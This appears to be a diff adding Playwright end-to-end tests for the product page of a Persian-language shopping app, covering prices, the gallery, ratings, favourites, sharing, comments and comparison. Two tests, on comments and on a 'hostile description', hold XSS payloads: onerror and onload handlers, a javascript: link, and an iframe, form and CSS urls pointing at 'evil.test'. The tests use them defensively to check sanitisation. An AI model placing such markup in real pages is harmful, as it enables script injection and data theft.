@@ -1,0 +1,524 @@
+import type { Page } from '@playwright/test';
+import { DEMO_USER_ID } from '../server/src/db/seedUsers';
+import { UNREVIEWED_PRODUCT_ID } from '../server/src/db/seedProducts';
+import { issueToken } from '../server/src/users';
+import { installScriptedShell } from './scriptedShell';
+import {
+  current,
+  dialog,
+  expect,
+  onScreen,
+  pressBack,
+  pressDialogButton,
+  shellLog,
+  test,
+  type AppOptions,
+  type Shop,
+} from './fixtures';
+
+function loggedIn(shop: Shop) {
+  return {
+    '-user-id-': String(DEMO_USER_ID),
+    '-user-name-': 'سارا',
+    '-user-family-': 'محمدی',
+    '-user-token-': issueToken(shop.db, DEMO_USER_ID),
+  };
+}
+
+const one = (shop: Shop, sql: string, ...values: unknown[]) => shop.db.prepare(sql).get(...values) as Record<string, unknown>;
+const productId = (shop: Shop, where: string) => String(one(shop, `SELECT id FROM products WHERE ${where} ORDER BY id LIMIT 1`).id);
+const titleOf = (shop: Shop, id: string) => String(one(shop, 'SELECT title FROM products WHERE id = ?', Number(id)).title);
+
+/** The product page, wherever it is shown. */
+const productPage = (page: Page) => page.locator('.page[data-name="product"].page-current');
+
+/** Opens the app at the product's own address: a cold start on its page over the main screen. */
+async function openProduct(page: Page, shop: Shop, id: string, open?: (options: AppOptions) => Promise<void>, options: AppOptions = {}): Promise<void> {
+  if (open) await open({ ...options, path: `/app/product/${id}` });
+  else await page.goto(`${shop.url}/app/product/${id}`);
+  await onScreen(page, 'product');
+  await expect(productPage(page).locator('.product-title')).toHaveText(titleOf(shop, id));
+}
+
+test('a card on the home tab opens the product on the home tab\'s history, and back returns to the home tab', async ({ page, shop, openApp }) => {
+  await openApp({ shell: {} });
+  const card = page.locator('.view-home .product-card').first();
+  const title = (await card.locator('.product-card-title').textContent())!.trim();
+  await card.locator('.product-card-title').click();
+  const shown = page.locator('.view-home .page-current[data-name="product"]');
+  await expect(shown.locator('.product-title')).toHaveText(title);
+  await expect(shown.getByText('قیمت کل:')).toBeVisible();
+  await expect(current(page)).toHaveAttribute('data-name', 'main');
+  await pressBack(page);
+  await expect(page.locator('.view-home .page-current')).toHaveAttribute('data-name', 'home');
+  void shop;
+});
+
+test('a product found by the search opens from the grid', async ({ page, shop, openApp }) => {
+  await openApp();
+  await page.getByRole('link', { name: 'جستجو' }).click();
+  await onScreen(page, 'search');
+  await current(page).locator('.search-field').fill('کتری');
+  const card = current(page).locator('.product-card').first();
+  await expect(card).toBeVisible();
+  const title = (await card.locator('.product-card-title').textContent())!.trim();
+  await card.locator('.product-card-title').click();
+  await onScreen(page, 'product');
+  await expect(productPage(page).locator('.product-title')).toHaveText(title);
+  void shop;
+});
+
+test.describe('prices and stock', () => {
+  test('a discount strikes the real price and shows the discounted one and its badge', async ({ page, shop }) => {
+    shop.db.prepare("UPDATE products SET price = 1000, has_discount = 'true', dis_percentage = '12.5', has_wholesale = 'false', qty = 5 WHERE id = 3").run();
+    await openProduct(page, shop, '3');
+    const prices = productPage(page).locator('.product-prices');
+    await expect(prices).toContainText('قیمت کل: 1,000 تومان');
+    await expect(prices.locator('.is-struck')).toHaveCSS('text-decoration-line', 'line-through');
+    await expect(prices.locator('.discount-badge')).toHaveText('%12.5 تخفیف');
+    await expect(prices).toContainText('قیمت با تخفیف: 875 تومان');
+    await expect(prices).not.toContainText('عمده');
+  });
+
+  test('a wholesale price shows its third line with the amount read as a whole number', async ({ page, shop }) => {
+    shop.db.prepare("UPDATE products SET price = 2000, has_discount = 'false', has_wholesale = 'true', whol_more = 10, whol_percentage = '7.5' WHERE id = 3").run();
+    await openProduct(page, shop, '3');
+    const prices = productPage(page).locator('.product-prices');
+    await expect(prices).toContainText('قیمت خرید عمده بیش از 10 عدد: 1,850 تومان');
+    await expect(prices.locator('.discount-badge')).toHaveCount(0);
+    await expect(prices.locator('.is-struck')).toHaveCount(0);
+  });
+
+  test('without discount or wholesale only the real price shows, and a product in stock goes into the cart', async ({ page, shop }) => {
+    shop.db.prepare("UPDATE products SET price = 4500, has_discount = 'True', dis_percentage = '20', has_wholesale = 'false', qty = 2 WHERE id = 3").run();
+    await openProduct(page, shop, '3');
+    const prices = productPage(page).locator('.product-prices');
+    await expect(prices).toHaveText('قیمت کل: 4,500 تومان');
+    await productPage(page).getByText('افزودن به سبد خرید').click();
+    await expect(dialog(page)).toContainText('محصول به سبد خرید شما افزوده شد.');
+  });
+
+  test('out of stock shows "ناموجود", which does nothing', async ({ page, shop }) => {
+    shop.db.prepare('UPDATE products SET qty = 0 WHERE id = 3').run();
+    await openProduct(page, shop, '3');
+    await expect(productPage(page).getByText('افزودن به سبد خرید')).toHaveCount(0);
+    await productPage(page).getByText('ناموجود', { exact: true }).click();
+    await expect(dialog(page)).toHaveCount(0);
+  });
+});
+
+test('the gallery follows the main picture, and a pressed picture opens full screen with pinch zoom, built anew each time', async ({ browser, shop }) => {
+  const context = await browser.newContext({ viewport: { width: 390, height: 844 }, hasTouch: true, isMobile: true });
+  const page = await context.newPage();
+  const errors: string[] = [];
+  page.on('pageerror', (error) => errors.push(error.message));
+  await page.addInitScript(installScriptedShell, {});
+  const id = String(one(shop, 'SELECT product_id AS id FROM product_gallery GROUP BY product_id HAVING COUNT(*) = 2 ORDER BY product_id LIMIT 1').id);
+  await openProduct(page, shop, id);
+  const slides = productPage(page).locator('.product-slider .swiper-slide');
+  await expect(slides).toHaveCount(3);
+  await expect(productPage(page).locator('.product-slider')).toHaveClass(/swiper-initialized/);
+  await expect(slides.first().locator('.z-img, [style*="background-image"]').first()).toHaveCSS('background-image', new RegExp(`/pictures/product/${id}\\.png`));
+  await expect(slides.nth(1).locator('[style*="background-image"]').first()).toHaveCSS('background-image', new RegExp(`/pictures/product/${id}-2\\.png`));
+
+  const cdp = await context.newCDPSession(page);
+  // a finger drags the pictures along: right to left is the reading order, so the next one comes from the left
+  const sliderBox = (await productPage(page).locator('.product-slider').boundingBox())!;
+  const y = sliderBox.y + sliderBox.height / 2;
+  const drag = async (from: number, to: number) => {
+    await cdp.send('Input.dispatchTouchEvent', { type: 'touchStart', touchPoints: [{ x: from, y }] });
+    for (let step = 1; step <= 8; step += 1) {
+      await cdp.send('Input.dispatchTouchEvent', { type: 'touchMove', touchPoints: [{ x: from + ((to - from) * step) / 8, y }] });
+    }
+    await cdp.send('Input.dispatchTouchEvent', { type: 'touchEnd', touchPoints: [] });
+  };
+  const bullets = productPage(page).locator('.swiper-pagination-bullet');
+  await drag(60, 330);
+  await expect(bullets.nth(1)).toHaveClass(/swiper-pagination-bullet-active/);
+  await drag(330, 60);
+  await expect(bullets.nth(0)).toHaveClass(/swiper-pagination-bullet-active/);
+
+  await slides.first().tap();
+  const viewer = page.locator('.photo-browser');
+  await expect(viewer).toBeVisible();
+  await expect(viewer.locator('.photo-browser-slide')).toHaveCount(1);
+  await expect(viewer.locator('.navbar, .toolbar')).toHaveCount(0);
+  await expect(viewer.locator('img')).toHaveAttribute('src', new RegExp(`/pictures/product/${id}\\.png`));
+
+  // two fingers spread apart over the picture
+  const box = (await viewer.locator('.swiper-zoom-container').boundingBox())!;
+  const [cx, cy] = [box.x + box.width / 2, box.y + box.height / 2];
+  const touch = (type: 'touchStart' | 'touchMove' | 'touchEnd', spread: number) =>
+    cdp.send('Input.dispatchTouchEvent', {
+      type,
+      touchPoints: type === 'touchEnd' ? [] : [
+        { x: cx - spread, y: cy, id: 1 },
+        { x: cx + spread, y: cy, id: 2 },
+      ],
+    });
+  await touch('touchStart', 20);
+  for (const spread of [40, 60, 80, 100, 120]) await touch('touchMove', spread);
+  await touch('touchEnd', 0);
+  await expect
+    .poll(() => viewer.locator('.swiper-zoom-container img').evaluate((img) => new DOMMatrix(getComputedStyle(img).transform).a))
+    .toBeGreaterThan(1.5);
+
+  // the back button closes the viewer and stays on the product
+  await pressBack(page);
+  await expect(viewer).toBeHidden();
+  await onScreen(page, 'product');
+  await slides.nth(2).tap();
+  await expect(page.locator('.photo-browser img')).toHaveAttribute('src', new RegExp(`/pictures/product/${id}-3\\.png`));
+  await expect(page.locator('.photo-browser')).toHaveCount(1);
+  await expect(page.locator('.photo-browser .photo-browser-slide')).toHaveCount(1);
+  expect(errors).toEqual([]);
+  await context.close();
+});
+
+test('a visitor pressing the stars or the heart is asked to log in, and sees no free sample', async ({ page, shop }) => {
+  await openProduct(page, shop, '6');
+  await expect(productPage(page).getByText('ارسال نمونه کالا')).toHaveCount(0);
+  await productPage(page).locator('.star-rating .star').nth(3).click();
+  await expect(dialog(page)).toContainText('باید به حساب کاربری خود وارد شوید.');
+  await pressDialogButton(page, 'انصراف');
+  await expect(dialog(page)).toHaveCount(0);
+  await productPage(page).getByRole('button', { name: 'افزودن به علاقه مندی ها' }).click();
+  await pressDialogButton(page, 'ورود به حساب کاربری');
+  await onScreen(page, 'login');
+});
+
+test('the rating shows partial stars, and a user\'s rating is sent, confirmed and read again', async ({ page, shop, openApp }) => {
+  const id = String(UNREVIEWED_PRODUCT_ID + 1);
+  shop.db.prepare('DELETE FROM ratings WHERE product_id = ?').run(Number(id));
+  shop.db.prepare("INSERT INTO ratings (product_id, stars, rated_at) VALUES (?, 3, '2026-01-01 00:00:00'), (?, 4, '2026-01-01 00:00:00')").run(Number(id), Number(id));
+  await openProduct(page, shop, id, openApp, { shell: {}, stored: loggedIn(shop) });
+  const stars = productPage(page).locator('.star-rating');
+  await expect(stars).toHaveAttribute('aria-label', 'امتیاز ۳٫۵ از ۵');
+  await expect(stars.locator('.star-fill').nth(3)).toHaveCSS('width', '15px');
+  await productPage(page).getByRole('button', { name: '۵ ستاره' }).click();
+  await expect(dialog(page)).toContainText('امتیاز شما با موفقیت ثبت شد.');
+  await expect(stars).toHaveAttribute('aria-label', 'امتیاز ۴ از ۵');
+  expect(one(shop, 'SELECT stars FROM ratings WHERE user_id = ? AND product_id = ?', DEMO_USER_ID, Number(id)).stars).toBe(5);
+});
+
+test('the heart marks and unmarks a favourite, and the favourites screen follows', async ({ page, shop, openApp }) => {
+  const id = productId(shop, 'id NOT IN (SELECT product_id FROM favorites)');
+  await openProduct(page, shop, id, openApp, { shell: {}, stored: loggedIn(shop) });
+  const heart = productPage(page).locator('.product-heart');
+  await expect(heart).toHaveAttribute('aria-pressed', 'false');
+  const marked = page.waitForRequest((request) => request.url().includes('action=setFav'));
+  await heart.click();
+  await marked;
+  await expect(heart).toHaveAttribute('aria-pressed', 'true');
+  await expect(heart).toHaveCSS('color', 'rgb(229, 57, 53)');
+  await expect.poll(() => one(shop, 'SELECT COUNT(*) AS n FROM favorites WHERE product_id = ?', Number(id)).n).toBe(1);
+
+  await page.evaluate(() => (window as unknown as { __f7: unknown }).__f7);
+  await pressBack(page);
+  await onScreen(page, 'main');
+  await page.getByRole('link', { name: 'منو' }).click();
+  await page.locator('.panel-right').getByText('سارا محمدی عزیز، خوش آمدید!').click();
+  await onScreen(page, 'profile');
+  await current(page).getByText('برگزیده های من').click();
+  await onScreen(page, 'favorites');
+  const rows = current(page).locator('.product-row');
+  await expect(rows).toHaveCount(4);
+  await expect(rows.last()).toContainText(titleOf(shop, id));
+  await rows.last().click();
+  await onScreen(page, 'product');
+  await productPage(page).locator('.product-heart').click();
+  await expect(productPage(page).locator('.product-heart')).toHaveAttribute('aria-pressed', 'false');
+  await pressBack(page);
+  await onScreen(page, 'favorites');
+  await expect(current(page).locator('.product-row')).toHaveCount(3);
+  await expect.poll(() => one(shop, 'SELECT COUNT(*) AS n FROM favorites WHERE product_id = ?', Number(id)).n).toBe(0);
+});
+
+test.describe('sharing a product', () => {
+  test('without a share sheet the page says sharing is for phones', async ({ page, shop }) => {
+    await openProduct(page, shop, '3');
+    await productPage(page).getByRole('button', { name: 'اشتراک گذاری' }).click();
+    await expect(dialog(page)).toContainText('این قابلیت در دستگاه های موبایل موجود است');
+  });
+
+  test('the share sheet gets the message with the share price and the site\'s link to the product', async ({ page, shop, openApp }) => {
+    shop.db.prepare("UPDATE products SET title = 'کتری   برقی استیل', price = 1000, has_discount = 'true', dis_percentage = '12.5' WHERE id = 3").run();
+    await openProduct(page, shop, '3', openApp, { shell: {} });
+    await productPage(page).getByRole('button', { name: 'اشتراک گذاری' }).click();
+    await expect.poll(async () => (await shellLog(page)).shares.length).toBe(1);
+    const [share] = (await shellLog(page)).shares;
+    const link = `${shop.url}/shop/product/view/3/${encodeURIComponent('کتری-برقی استیل')}`;
+    expect(share).toEqual({
+      text: `یک انتخاب خوب!\nکتری   برقی استیل 880 تومان! \n\n همین الان بیا اینجا ${link}`,
+      dialogTitle: 'در کجا به اشتراک بگذاریم؟',
+    });
+    await expect(dialog(page)).toHaveCount(0);
+    // the link leads to the site's page of the product, which offers the app
+    await page.goto(link);
+    await expect(page.locator('h1')).toHaveText('کتری   برقی استیل');
+    await expect(page.getByRole('link', { name: 'باز کردن در برنامه‌ی تیلوا' })).toHaveAttribute('href', '/app/product/3');
+  });
+
+  test('a share sheet dismissed by the user is no failure', async ({ page, shop, openApp }) => {
+    await openProduct(page, shop, '3', openApp, { shell: { share: 'cancel' } });
+    await productPage(page).getByRole('button', { name: 'اشتراک گذاری' }).click();
+    await expect.poll(async () => (await shellLog(page)).shares.length).toBe(1);
+    await expect(productPage(page).getByRole('button', { name: 'اشتراک گذاری' })).toBeEnabled();
+    await expect(dialog(page)).toHaveCount(0);
+  });
+
+  test('a failed share offers a retry that shares again', async ({ page, shop, openApp }) => {
+    await openProduct(page, shop, '3', openApp, { shell: { share: 'fail' } });
+    await productPage(page).getByRole('button', { name: 'اشتراک گذاری' }).click();
+    await pressDialogButton(page, 'تلاش دوباره');
+    await expect.poll(async () => (await shellLog(page)).shares.length).toBe(2);
+  });
+});
+
+test('the details screen lists the specifications in order', async ({ page, shop }) => {
+  await openProduct(page, shop, '8');
+  await productPage(page).getByText('مشخصات کالا').click();
+  await onScreen(page, 'product-details');
+  const expected = shop.db
+    .prepare('SELECT k.title, a.value FROM product_attributes a JOIN attribute_kinds k ON k.id = a.kind_id WHERE a.product_id = 8 ORDER BY a.position')
+    .all() as Array<{ title: string; value: string }>;
+  await expect(current(page).locator('.navbar')).toContainText('مشخصات محصول');
+  await expect(current(page).locator('tr')).toHaveText(expected.map((row) => new RegExp(`${row.title}\\s*${row.value}`)));
+});
+
+test.describe('comments', () => {
+  test('a visitor reads the comments and is told to log in to write one; an empty text is asked for first', async ({ page, shop }) => {
+    await openProduct(page, shop, '12');
+    await productPage(page).getByText('نظرات کاربران').click();
+    await onScreen(page, 'comments');
+    await expect(current(page).locator('.navbar')).toContainText(`نظرات ${titleOf(shop, '12')}`);
+    const stored = shop.db.prepare('SELECT comment FROM comments WHERE product_id = 12 ORDER BY inserted_at DESC, id DESC').pluck().all() as string[];
+    await expect(current(page).locator('.comment-text')).toHaveText(stored);
+    await current(page).getByText('ثبت نظر جدید').click();
+    await expect(dialog(page)).toContainText('نظر را وارد کنید');
+    await pressDialogButton(page, 'تایید');
+    await current(page).locator('textarea').fill('خوب است');
+    await current(page).getByText('ثبت نظر جدید').click();
+    await expect(dialog(page)).toContainText('برای نظر دادن باید به حساب کاربری خود وارد شوید');
+  });
+
+  test('a user\'s comment is sent, confirmed and listed first, its markup shown as text', async ({ page, shop, openApp }) => {
+    await openProduct(page, shop, String(UNREVIEWED_PRODUCT_ID), openApp, { shell: {}, stored: loggedIn(shop) });
+    await productPage(page).getByText('نظرات کاربران').click();
+    await onScreen(page, 'comments');
+    await expect(current(page).locator('.comment')).toHaveCount(0);
+    const text = '<img src=x onerror="window.__ran=1"> عالی بود';
+    await current(page).locator('textarea').fill(text);
+    await current(page).getByText('ثبت نظر جدید').click();
+    await expect(dialog(page)).toContainText('نظر شما با موفقیت ثبت شد.');
+    await expect(current(page).locator('.comment-text')).toHaveText([text]);
+    await expect(current(page).locator('.comment-heading')).toContainText('سارا محمدی');
+    await expect(current(page).locator('textarea')).toHaveValue('');
+    expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined();
+  });
+});
+
+test('the price chart draws the history and says how today\'s price stands against the last 90 days', async ({ page, shop }) => {
+  await page.clock.setFixedTime(new Date('2026-06-01T12:00:00Z'));
+  shop.db.prepare('DELETE FROM price_history WHERE product_id = 3').run();
+  const insert = shop.db.prepare('INSERT INTO price_history (product_id, date_time, price) VALUES (3, ?, ?)');
+  for (const [date, price] of [['2026-02-01T10:00:00', 1200], ['2026-04-01T10:00:00', 1000], ['2026-05-20T10:00:00', 1125]] as const) insert.run(date, price);
+  await openProduct(page, shop, '3');
+  const asked = page.waitForResponse((response) => response.url().includes('action=getPriceChart'));
+  await productPage(page).getByText('نمودار قیمت').click();
+  await asked;
+  await onScreen(page, 'prices');
+  await expect(current(page).locator('.navbar')).toContainText(`لیست قیمت های ${titleOf(shop, '3')}`);
+  await expect(current(page).locator('.price-verdict')).toHaveText('قیمت امروز 12.5 درصد بالاتر از کمترین قیمت 90 روز گذشته است.');
+  const canvas = current(page).locator('canvas');
+  await expect(canvas).toBeVisible();
+  await expect.poll(() => canvas.evaluate((element) => (element as HTMLCanvasElement).width)).toBeGreaterThan(300);
+});
+
+test.describe('comparison', () => {
+  const sameTop = (shop: Shop) => {
+    const rows = shop.db
+      .prepare(
+        `WITH RECURSIVE up(id, top) AS (SELECT id, id FROM categories WHERE parent_id IS NULL
+           UNION ALL SELECT c.id, up.top FROM categories c JOIN up ON c.parent_id = up.id)
+         SELECT p.id, up.top FROM products p JOIN up ON up.id = p.category_id ORDER BY p.id`,
+      )
+      .all() as Array<{ id: number; top: number }>;
+    const first = rows[0]!;
+    const second = rows.find((row) => row.top === first.top && row.id !== first.id)!;
+    const other = rows.find((row) => row.top !== first.top)!;
+    return { first: String(first.id), second: String(second.id), other: String(other.id) };
+  };
+
+  test('the first product waits, the same one again or one of another category is refused, one of the same category opens the table', async ({ page, shop, openApp }) => {
+    const { first, second, other } = sameTop(shop);
+    await openProduct(page, shop, first, openApp, { shell: {} });
+    await productPage(page).getByText('مقایسه', { exact: true }).click();
+    await expect(dialog(page)).toHaveCount(0);
+    await expect(productPage(page).locator('.compare-bar')).toHaveText(`در حال مقایسه ${titleOf(shop, first)}`);
+    await productPage(page).getByText('مقایسه', { exact: true }).click();
+    await expect(dialog(page)).toContainText('این محصول قبلا به مقایسه افزوده شده است');
+    await pressDialogButton(page, 'تایید');
+
+    await pressBack(page);
+    await onScreen(page, 'main');
+    await expect(page.locator('.main-screen .compare-bar')).toHaveText(`در حال مقایسه ${titleOf(shop, first)}`);
+    await page.evaluate((id) => window.__shellControl.appLink(`${location.origin}/shop/product/view/${id}/x`), other);
+    await onScreen(page, 'product');
+    await productPage(page).getByText('مقایسه', { exact: true }).click();
+    await expect(dialog(page)).toContainText('این دو محصول از یک دسته بندی نبوده و قابلیت مقایسه ندارند');
+    await pressDialogButton(page, 'تایید');
+
+    await pressBack(page);
+    await onScreen(page, 'main');
+    await page.evaluate((id) => window.__shellControl.appLink(`${location.origin}/shop/product/view/${id}/x`), second);
+    await onScreen(page, 'product');
+    await productPage(page).getByText('مقایسه', { exact: true }).click();
+    await onScreen(page, 'compare');
+    const table = current(page).locator('.compare-table');
+    await expect(table.locator('.compare-titles')).toContainText(titleOf(shop, first));
+    await expect(table.locator('.compare-titles')).toContainText(titleOf(shop, second));
+    const kinds = shop.db
+      .prepare(`SELECT DISTINCT kind_id FROM product_attributes WHERE product_id IN (?, ?)`)
+      .pluck()
+      .all(Number(first), Number(second));
+    await expect(table.locator('tr')).toHaveCount(2 + kinds.length);
+
+    await pressBack(page);
+    await onScreen(page, 'product');
+    await expect(productPage(page).locator('.compare-bar')).toHaveCount(0);
+    await productPage(page).getByText('مقایسه', { exact: true }).click();
+    await expect(productPage(page).locator('.compare-bar')).toHaveText(`در حال مقایسه ${titleOf(shop, second)}`);
+    await productPage(page).getByRole('button', { name: 'بستن مقایسه' }).click();
+    await expect(productPage(page).locator('.compare-bar')).toHaveCount(0);
+  });
+});
+
+test('recently viewed after A, B, A lists A then B, and leads back to the product', async ({ page, shop, openApp }) => {
+  await openApp({ shell: {} });
+  const cards = page.locator('.view-home .page-current .product-card');
+  const titles = [(await cards.nth(0).locator('.product-card-title').textContent())!.trim(), (await cards.nth(1).locator('.product-card-title').textContent())!.trim()];
+  for (const index of [0, 1, 0]) {
+    await page.locator('.view-home .page-current[data-name="home"] .product-card').nth(index).locator('.product-card-title').click();
+    await expect(page.locator('.view-home .page-current[data-name="product"] .product-title')).toHaveText(titles[index]!);
+    await pressBack(page);
+    await expect(page.locator('.view-home .page-current')).toHaveAttribute('data-name', 'home');
+  }
+  await page.getByRole('link', { name: 'منو' }).click();
+  await page.locator('.panel-right').getByText('کالاهای بازدید شده').click();
+  await onScreen(page, 'visiteds');
+  await expect(current(page).locator('.navbar')).toContainText('کالاهای مشاهده شده');
+  await expect(current(page).locator('.product-row-title')).toHaveText([titles[0]!, titles[1]!]);
+  await current(page).locator('.product-row').nth(1).click();
+  await onScreen(page, 'product');
+  await expect(productPage(page).locator('.product-title')).toHaveText(titles[1]!);
+  void shop;
+});
+
+test('a logged-in user asks for a free sample', async ({ page, shop, openApp }) => {
+  await openProduct(page, shop, '14', openApp, { shell: {}, stored: loggedIn(shop) });
+  await productPage(page).getByText('ارسال نمونه کالا').click();
+  await expect(dialog(page)).toContainText('درخواست شما ثبت شد. در صورت موافقت، با شما تماس گرفته خواهد شد.');
+  expect(one(shop, 'SELECT COUNT(*) AS n FROM free_samples WHERE user_id = ? AND product_id = 14', DEMO_USER_ID).n).toBe(1);
+});
+
+test('a product opened from its address on a cold start stands over the main screen, and back leads there', async ({ page, shop, openApp }) => {
+  await openProduct(page, shop, '21', openApp, { shell: {} });
+  await expect(page.locator('.view-main > .page')).toHaveCount(2);
+  await pressBack(page);
+  await onScreen(page, 'main');
+  await expect(page.locator('.view-home .product-card').first()).toBeVisible();
+});
+
+test('a failed product request leaves the page loading, without a message', async ({ page, shop }) => {
+  await page.route('**/api/shop/?*action=detail_pro*', (route) => route.fulfill({ status: 500, body: 'down' }));
+  const failed = page.waitForResponse((response) => response.url().includes('action=detail_pro'));
+  await page.goto(`${shop.url}/app/product/3`);
+  await failed;
+  await onScreen(page, 'product');
+  await expect(productPage(page).locator('.z-loader')).toBeVisible();
+  await expect(productPage(page).locator('.product-title')).toHaveCount(0);
+  await expect(dialog(page)).toHaveCount(0);
+});
+
+test('a hostile description runs nothing and sends nothing to another host, while its safe parts show', async ({ page, shop }) => {
+  const hostile = [
+    '<h3>معرفی</h3><ul><li>یک</li></ul>',
+    '<img src="https://evil.test/pixel.png" onerror="window.__ran = 1">',
+    '<img src="x" onerror="window.__ran = 2">',
+    '<svg onload="window.__ran = 3"><circle r="5"/></svg>',
+    '<a href="javascript:window.__ran = 4">پیوند بد</a>',
+    '<a href="https://shop.example/about">پیوند خوب</a>',
+    '<iframe src="https://evil.test/frame"></iframe>',
+    '<form action="https://evil.test/steal"><input name="q" value="1"><button>بفرست</button></form>',
+    '<style>body { background: url(https://evil.test/bg.png) }</style>',
+    '<div style="background: url(https://evil.test/style.png)">متن</div>',
+  ].join('');
+  shop.db.prepare('UPDATE products SET description = ? WHERE id = 3').run(hostile);
+  const foreign: string[] = [];
+  const shopHost = new URL(shop.url).host;
+  page.on('request', (request) => {
+    if (new URL(request.url()).host !== shopHost) foreign.push(request.url());
+  });
+  const dialogs: string[] = [];
+  page.on('dialog', (opened) => {
+    dialogs.push(opened.message());
+    void opened.dismiss();
+  });
+  await openProduct(page, shop, '3');
+  const description = productPage(page).locator('.product-description');
+  await expect(description.locator('h3')).toHaveText('معرفی');
+  await description.getByText('ادامه').click();
+  await expect(description.locator('iframe, form, input, script, style, svg [onload], [onerror]')).toHaveCount(0);
+  await description.getByText('پیوند بد').click();
+  await description.getByText('متن').click();
+  expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined();
+  expect(dialogs).toEqual([]);
+  expect(foreign.filter((url) => url.includes('evil.test'))).toEqual([]);
+});
+
+test('a link of the description opens in the system browser, never inside the app', async ({ page, shop, openApp }) => {
+  shop.db.prepare(`UPDATE products SET description = '<p><a href="https://shop.example/guide">راهنما</a></p>' WHERE id = 3`).run();
+  await openProduct(page, shop, '3', openApp, { shell: {} });
+  await productPage(page).locator('.product-description').getByText('راهنما').click();
+  await expect.poll(async () => (await shellLog(page)).opened).toEqual(['https://shop.example/guide']);
+  await onScreen(page, 'product');
+});
+
+test('similar products come in a strip whose card opens a new product page', async ({ page, shop }) => {
+  await openProduct(page, shop, '30');
+  const strip = productPage(page).locator('.product-strip');
+  await expect(strip.locator('h2')).toHaveText('کالاهای مشابه');
+  await expect(strip.getByText('بیشتر')).toHaveCount(0);
+  const card = strip.locator('.product-card').first();
+  const title = (await card.locator('.product-card-title').textContent())!.trim();
+  await card.locator('.product-card-title').click();
+  await expect(page.locator('.view-main > .page-current .product-title')).toHaveText(title);
+  await expect(page.locator('.view-main > .page[data-name="product"]')).toHaveCount(2);
+});
+
+test('a slow product reply shows the loading indicator until it arrives; a slow rating changes only the stars', async ({ page, shop }) => {
+  let releaseDetail: () => void = () => {};
+  const detailHeld = new Promise<void>((resolve) => (releaseDetail = resolve));
+  await page.route('**/api/shop/?*action=detail_pro*', async (route) => {
+    await detailHeld;
+    await route.continue();
+  });
+  let releaseRate: () => void = () => {};
+  const rateHeld = new Promise<void>((resolve) => (releaseRate = resolve));
+  await page.route('**/api/shop/product/?*action=getRate*', async (route) => {
+    await rateHeld;
+    await route.continue();
+  });
+  shop.db.prepare('DELETE FROM ratings WHERE product_id = 3').run();
+  shop.db.prepare("INSERT INTO ratings (product_id, stars, rated_at) VALUES (3, 4, '2026-01-01 00:00:00')").run();
+  await page.goto(`${shop.url}/app/product/3`);
+  await onScreen(page, 'product');
+  await expect(productPage(page).locator('.z-loader')).toBeVisible();
+  releaseDetail();
+  await expect(productPage(page).locator('.product-title')).toHaveText(titleOf(shop, '3'));
+  await expect(productPage(page).locator('.z-loader')).toHaveCount(0);
+  await expect(productPage(page).locator('.star-rating')).toHaveAttribute('aria-label', 'امتیاز ۰ از ۵');
+  releaseRate();
+  await expect(productPage(page).locator('.star-rating')).toHaveAttribute('aria-label', 'امتیاز ۴ از ۵');
+});
